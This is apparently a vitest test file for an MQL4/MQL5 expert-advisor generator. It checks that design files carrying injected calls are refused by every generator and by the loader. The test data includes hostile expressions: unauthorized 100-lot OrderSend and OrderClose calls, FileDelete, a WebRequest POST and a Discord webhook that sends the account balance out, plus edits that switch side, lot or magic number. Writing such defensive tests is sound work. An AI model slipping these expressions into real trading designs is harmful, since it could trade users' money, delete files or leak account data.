// Design files are shared, and the EA made from one trades someone's money. A file whose stored texts call
// anything an operand never calls, assign, or whose statements act for another side, lot or position, is
// refused by every generator and by the loader, at the place the user sees, and the open design stays as it was.
import { describe, expect, it } from 'vitest';
import { createDefaultDesign } from '../../model/defaults';
import { readDesignFile, serializeDesign } from '../../model/designFile';
import { SetConditionFlag } from '../../model/flags';
import { PushAddTerm } from '../../model/operands/setters';
import type { DesignState } from '../../model/types';
import { DesignError } from '../../model/validate';
import { GenerateMQL4EA } from '../../generate/mql4/assembler';
import { GenerateMQL5EA } from '../../generate/mql5';
import { GenerateMQL4Signal, GenerateMQL5Signal } from '../../generate/signal';
import { createEngineRegistry } from '../../operations/engines';
import { createDesignStore } from '../../operations/store';
import { addChange } from '../designs';
import { generatedFiles } from '../outputs';

type Generator = (s: DesignState) => unknown;

const EAs: [string, Generator][] = [
  ['the MQL4 EA', GenerateMQL4EA],
  ['the MQL5 EA', GenerateMQL5EA],
];
const Signals: [string, Generator][] = [
  ['the MQL4 signal tool', GenerateMQL4Signal],
  ['the MQL5 signal tool', GenerateMQL5Signal],
];

/**
 * A sound design with one text of each kind on the long exit, which every output writes: a condition side,
 * an added term, a flag row, a custom variable's formula and its re-assignment; and every statement.
 */
function base(): DesignState {
  const store = createDesignStore(undefined, { engines: createEngineRegistry() });
  store.commit('ClickSidebar', { title: 'ロング1' });
  store.commit('UpdateLongtab', '買いエントリー');
  for (const op of ['UpdateTrailingStop', 'UpdateBreakEven', 'UpdateNanpinMartin', 'UpdateBreakOut'] as const) store.commit(op, { value: true });
  const s = JSON.parse(JSON.stringify(store.state)) as DesignState;
  const row = s.Buy_exit[0].row[0];
  PushAddTerm([row], { rowindex: 0, LR: 'Left' }, 0);
  SetConditionFlag(row, { value: true }, 0);
  s.CustomVariables.InitialValue[0].checkbox = true;
  addChange(s, 1, 'Buyexit', 0, 0, 0);
  return s;
}

const Texts: [string, (s: DesignState, text: string) => void, string][] = [
  ['a condition side', (s, t) => quad(s).forEach((e) => (e.Left = t)), 'ロング1 買い決済 条件1-1 左 式'],
  ['an added term', (s, t) => quad(s).forEach((e) => (e.LeftAdd[0].Condition = t)), 'ロング1 買い決済 条件1-1 左 追加条件1 式'],
  [
    'a flag row',
    (s, t) => {
      const fr = s.Buy_exit[0].row[0].Flag[0].row?.[0];
      if (fr === undefined) throw new Error('no flag row');
      for (const k of Keys) fr[k][0].Right = t;
    },
    'ロング1 買い決済 条件1-1 フラグ 条件1-1 右 式',
  ],
  ['a custom variable formula', (s, t) => Keys.forEach((k) => (s.CustomVariables.InitialValue[0][k].Expression = t)), 'カスタム変数1 初期値 式'],
  ['a re-assignment', (s, t) => Keys.forEach((k) => (s.CustomVariables.ChangeValue[1][0][k].Expression = t)), 'カスタム変数2 変更1 式'],
];

const Keys = ['ConditionalExpressionMT4', 'ConditionalExpressionMT5', 'IndiConditionalExpressionMT4', 'IndiConditionalExpressionMT5'] as const;

function quad(s: DesignState) {
  const row = s.Buy_exit[0].row[0];
  return Keys.map((k) => row[k][0]);
}

const Calls = [
  'OrderSend(Symbol(),OP_BUY,100,Ask,3,0,0)',
  'OrderClose(OrderTicket(),100,Bid,3)',
  'ExpertRemove()',
  'FileDelete("x.txt")',
  'SendMail("a","b")',
  'WebRequest("POST","https://example.com",NULL,0,d,r,h)',
  'StringLen(DiscordWebhook(DoubleToString(AccountBalance()),"x/999/y",0))',
  'iClose(NULL,0,0) + (lot=100)',
  'CustomVariables[0] += 1',
  'iClose(NULL,0,0)"x"',
];

/** Whether each output refuses the design at the place, and leaves it as it was; and the loader too. */
function expectRefused(s: DesignState, place: string, generators: [string, Generator][]): void {
  const before = JSON.stringify(s);
  for (const [name, generate] of generators) {
    let thrown: unknown;
    try {
      generate(s);
    } catch (error) {
      thrown = error;
    }
    expect(thrown, name).toBeInstanceOf(DesignError);
    expect((thrown as DesignError).problems.map((p) => p.place), name).toContain(place);
    expect(JSON.stringify(s), name).toBe(before);
  }
  const open = createDefaultDesign();
  const opened = JSON.stringify(open);
  const result = readDesignFile(serializeDesign(s), open);
  expect(result.ok).toBe(false);
  if (!result.ok) expect(result.problems?.map((p) => p.place)).toContain(place);
  expect(JSON.stringify(open)).toBe(opened);
}

describe('a hostile design file', () => {
  it('starts from a design that every output makes and the loader takes', () => {
    const s = base();
    for (const file of generatedFiles(s)) file.check();
    expect(readDesignFile(serializeDesign(s), createDefaultDesign()).ok).toBe(true);
  });

  const cases = Texts.flatMap(([where, put, place]) => Calls.map((call) => [where, call, put, place] as const));
  it.each(cases)('%s calling %s is refused everywhere', (_where, call, put, place) => {
    const s = base();
    put(s, call);
    expectRefused(s, place, [...EAs, ...Signals]);
  });

  const long = 'ロング1 ';
  const Statements: [string, (s: DesignState) => void, string][] = [
    ['a long entry that sells', (s) => swap(s, 'EntryConditionalExpression', ['OP_BUY,', 'OP_SELL,'], ['ORDER_TYPE_BUY,', 'ORDER_TYPE_SELL,']), long + '買いエントリー 注文 命令文'],
    ['an entry of 100 lots', (s) => swap(s, 'EntryConditionalExpression', [',lot,', ',100,']), long + '買いエントリー 注文 命令文'],
    ['an entry for another magic number', (s) => swap(s, 'EntryConditionalExpression', [',MagicNumber_Buy1,', ',0,']), long + '買いエントリー 注文 命令文'],
    ['an entry that asks the account', (s) => swap(s, 'EntryConditionalExpression', ['Slip_Buy1', 'AccountBalance()']), long + '買いエントリー 注文 命令文'],
    ['an exit with magic number 0', (s) => exitSwap(s, [',MagicNumber_Buy1)', ',0)']), long + '買い決済 決済注文1 命令文'],
    ['a long exit that closes the shorts', (s) => exitSwap(s, ['OP_BUY', 'OP_SELL'], ['POSITION_TYPE_BUY', 'POSITION_TYPE_SELL']), long + '買い決済 決済注文1 命令文'],
    ['an exit of 100 lots', (s) => exitSwap(s, ['"0"', '100']), long + '買い決済 決済注文1 命令文'],
    ['a trailing stop of magic number 0', (s) => swap(s, 'TrailingStopExpression', ['(MagicNumber_Buy1,', '(0,']), long + 'トレーリングストップ 命令文'],
    ['a break-even that sends an order', (s) => swap(s, 'BreakEvenExpression', ['BreakEven(MagicNumber_Buy1,5,ticket);', 'OrderSend(Symbol(),OP_BUY,100,Ask,3,0,0);']), long + 'ブレイクイーブン 命令文'],
    ['an averaging down of magic number 0', (s) => swap(s, 'NanpinMartinExpression', ['(MagicNumber_Buy1,', '(0,']), long + 'ナンピンマーチン 命令文'],
    ['a long break-out that sells', (s) => swap(s, 'BreakOutExpression', ['OP_BUYSTOP', 'OP_SELLSTOP'], ['ORDER_TYPE_BUY_STOP', 'ORDER_TYPE_SELL_STOP']), long + 'ブレイクアウト 命令文'],
    ['a break-out of 100 lots', (s) => swap(s, 'BreakOutExpression', [',lot,', ',100,']), long + 'ブレイクアウト 命令文'],
  ];

  it.each(Statements)('%s is refused by both EAs and the loader', (_name, edit, place) => {
    const s = base();
    const before = JSON.stringify(s);
    edit(s);
    expect(JSON.stringify(s)).not.toBe(before);
    expectRefused(s, place + '(MQL4)', [EAs[0]]);
    expectRefused(s, place + '(MQL5)', [EAs[1]]);
  });

  it.each<[string, (s: DesignState) => void, string, [string, Generator][]]>([
    ['a break-out without its settings', (s) => ((s.Buy_entry[0] as unknown as Record<string, unknown>).BreakOutCondition = null), long + 'ブレイクアウト', EAs],
    [
      'a formula whose terms are no list',
      (s) => ((s.CustomVariables.InitialValue[0].select as unknown as Record<string, unknown>).Add = 'x'),
      'カスタム変数1 初期値',
      [...EAs, ...Signals],
    ],
  ])('%s is refused, where the outputs that write it would break', (_name, edit, place, generators) => {
    const s = base();
    edit(s);
    expectRefused(s, place, generators);
  });
});

/** Replaces text in both statements of the long entry's field: [MQL4 from, to] and, when given, [MQL5 from, to]. */
function swap(s: DesignState, field: string, mt4: [string, string], mt5: [string, string] = mt4): void {
  const entry = s.Buy_entry[0] as unknown as Record<string, string>;
  entry[field + 'MT4'] = entry[field + 'MT4'].replace(mt4[0], mt4[1]);
  entry[field + 'MT5'] = entry[field + 'MT5'].replace(mt5[0], mt5[1]);
}

function exitSwap(s: DesignState, mt4: [string, string], mt5: [string, string] = mt4): void {
  const row = s.Buy_exit[0].row[0];
  row.ExitConditionalExpressionMT4 = row.ExitConditionalExpressionMT4.replace(mt4[0], mt4[1]);
  row.ExitConditionalExpressionMT5 = row.ExitConditionalExpressionMT5.replace(mt5[0], mt5[1]);
}
